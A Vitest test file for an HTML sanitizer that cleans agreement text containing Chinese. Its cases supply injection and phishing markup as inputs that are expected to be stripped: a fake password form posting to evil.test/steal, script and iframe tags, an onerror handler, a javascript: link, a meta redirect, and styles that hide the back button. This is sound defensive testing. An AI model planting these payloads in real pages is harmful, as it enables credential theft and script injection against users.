// @vitest-environment jsdom
// DOMPurify needs a faithful HTML parser: on happy-dom it lets markup through, so this file runs on jsdom.
import { describe, expect, it } from 'vitest'
import { sanitizeHtml } from '@/utils/sanitize'

describe('sanitizeHtml', () => {
  it.each([
    // after the first element: the parser drops a leading <style> on its own
    ['a <style> that hides the back button', '<p>条款</p><style>.shell-bar__back{display:none}</style>', '<p>条款</p>'],
    [
      'a style attribute that pins a box over the back button',
      '<p style="position:fixed;inset:0;z-index:9999;background:#fff">条款</p>',
      '<p>条款</p>',
    ],
    ['a <style> inside SVG', '<svg><style>*{display:none}</style><circle r="4"></circle></svg>', '<svg><circle r="4"></circle></svg>'],
    [
      'a form that poses as the sign-in',
      '<form action="https://evil.test/steal"><input name="password" type="password"><button>登录</button></form>',
      '登录',
    ],
    ['a text area and a select', '<textarea>留言</textarea><select><option>甲</option></select>', '留言<option>甲</option>'],
    ['form controls hidden in SVG', '<div><svg><foreignObject><form><input></form></foreignObject></svg></div>', '<div><svg></svg></div>'],
    ['an iframe, by address and by srcdoc', '<iframe src="https://evil.test"></iframe><iframe srcdoc="<script>parent.x=1</script>"></iframe>', ''],
    ['a script', '<script>alert(1)</script>正文', '正文'],
    ['an event handler', '<img src="x" onerror="alert(1)">', '<img src="x">'],
    ['a javascript: link', '<a href="javascript:alert(1)">点这里</a>', '<a>点这里</a>'],
    ['page-level tags', '<link rel="stylesheet" href="x.css"><meta http-equiv="refresh" content="0;url=https://evil.test"><base href="https://evil.test/">', ''],
    ['plug-ins', '<object data="x"></object><embed src="x">', ''],
  ])('removes %s', (_case, html, expected) => {
    expect(sanitizeHtml(html)).toBe(expected)
  })

  it("keeps the agreement's own markup: headings, paragraphs, emphasis, links, pictures, tables, alignment", () => {
    const agreement =
      '<h3 align="center">第一条</h3><p><b>条款</b>正文 <a href="https://example.com/rules">细则</a></p>' +
      '<img src="https://example.com/seal.png" alt="印章"><table><tbody><tr><td>1</td></tr></tbody></table><ul><li>一</li></ul>'
    expect(sanitizeHtml(agreement)).toBe(agreement)
  })
})
